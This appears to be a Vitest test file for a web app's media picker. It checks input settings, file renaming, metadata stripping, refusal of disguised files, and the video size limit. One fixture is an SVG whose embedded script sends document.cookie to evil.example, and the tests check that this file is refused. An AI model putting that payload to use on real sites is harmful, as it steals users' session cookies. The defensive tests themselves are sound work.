import { readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import userEvent from '@testing-library/user-event';
import { afterEach, describe, expect, it } from 'vitest';
import { fireEvent } from '../../test/render';
import { FileTooLargeError, VIDEO_MAX_BYTES, VIDEO_SETTINGS, photoSettings, webMediaPicker, type PickSettings, type PictureSource } from './mediaPicker';
import { RefusedFileError } from './pickedFiles';

afterEach(() => {
  document.body.querySelectorAll('input[type="file"]').forEach((input) => input.remove());
});

const fileInput = () => document.body.querySelector<HTMLInputElement>('input[type="file"]');

async function pickFile(source: PictureSource, settings: PickSettings, file: File) {
  // Settled at once, so that a refusal during the upload is not reported as unhandled.
  const picking = webMediaPicker.pick(source, settings).then(
    (files) => ({ files }),
    (error: unknown) => ({ error }),
  );
  await userEvent.upload(fileInput()!, file);
  const outcome = await picking;
  if ('error' in outcome) throw outcome.error;
  return outcome.files;
}

const MP4_HEAD = new Uint8Array([0, 0, 0, 0x20, ...new TextEncoder().encode('ftypisom'), 0, 0, 2, 0]);
const box = (type: string, body: string) => new Uint8Array([0, 0, 0, 8 + body.length, ...new TextEncoder().encode(type + body)]);
/** A whole MP4 without metadata: its type, a movie and the frames. */
const PLAIN_MP4 = [box('ftyp', 'isom\0\0\x02\0isom'), box('moov', ''), box('mdat', 'frames')];
const LOCATED_MP4 = readFileSync(resolve(__dirname, '../../../e2e/fixtures/located.mp4'));
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.example/?c="+document.cookie)</script></svg>';

describe('the browser picker (a file input)', () => {
  it.each([
    ['the album', 'album', photoSettings('album'), 'image/*', null],
    ['the camera', 'camera', photoSettings('camera'), 'image/*', 'environment'],
    ['a video', 'album', VIDEO_SETTINGS, 'video/*', null],
  ] as const)('%s: the input asks for the right kind and goes away after the choice', async (_label, source, settings, accept, capture) => {
    const picking = webMediaPicker.pick(source, settings);
    const input = fileInput()!;
    expect(input.accept).toBe(accept);
    expect(input.getAttribute('capture')).toBe(capture);
    fireEvent(input, new Event('cancel'));
    expect(await picking).toEqual([]);
    expect(fileInput()).toBeNull();
  });

  it('a video comes back with its bytes under a name the app gives, not the device\'s', async () => {
    const file = new File(PLAIN_MP4, '../张三 2026-12-30 上海.mp4', { type: 'video/mp4' });
    const [picked] = await pickFile('album', VIDEO_SETTINGS, file);
    expect(picked.path).toMatch(/^muli_[0-9a-f]{24}\.mp4$/);
    expect(picked.data).toBe(file);
    expect(fileInput()).toBeNull();
  });

  it('a video that carries the place and the phone it was taken with comes back without them', async () => {
    const file = new File([LOCATED_MP4], 'VID_20261230.mp4', { type: 'video/mp4' });
    const [picked] = await pickFile('album', VIDEO_SETTINGS, file);
    expect(picked.path).toMatch(/^muli_[0-9a-f]{24}\.mp4$/);
    const sent = Buffer.from(await picked.data.arrayBuffer());
    expect(LOCATED_MP4.includes('+39.9042+116.4074/')).toBe(true);
    for (const text of ['+39.9042+116.4074/', 'Phone Maker', 'Model X1']) expect(sent.includes(text)).toBe(false);
    expect(picked.data.type).toBe('video/mp4');
  });

  it.each([
    ['an SVG with a script, as a photo', photoSettings('album'), new File([SVG], 'photo.jpg', { type: 'image/svg+xml' }), RefusedFileError],
    ['an SVG named as a PNG', photoSettings('camera'), new File([SVG], 'IMG_0420.png', { type: 'image/png' }), RefusedFileError],
    ['a text named as a JPEG', photoSettings('album'), new File(['small'], 'IMG_0420.jpg', { type: 'image/jpeg' }), RefusedFileError],
    ['an HTML page as a video', VIDEO_SETTINGS, new File(['<html><script></script></html>'], 'clip.mp4', { type: 'video/mp4' }), RefusedFileError],
  ] as const)('%s is refused', async (_label, settings, file, error) => {
    await expect(pickFile('album', settings, file)).rejects.toBeInstanceOf(error);
  });

  it('a video over the limit is refused before it is read', async () => {
    const file = new File([MP4_HEAD], 'long.mp4', { type: 'video/mp4' });
    Object.defineProperty(file, 'size', { value: VIDEO_MAX_BYTES + 1 });
    let read = false;
    file.slice = () => {
      read = true;
      return new Blob([MP4_HEAD]);
    };
    await expect(pickFile('album', VIDEO_SETTINGS, file)).rejects.toBeInstanceOf(FileTooLargeError);
    expect(read).toBe(false);
  });
});
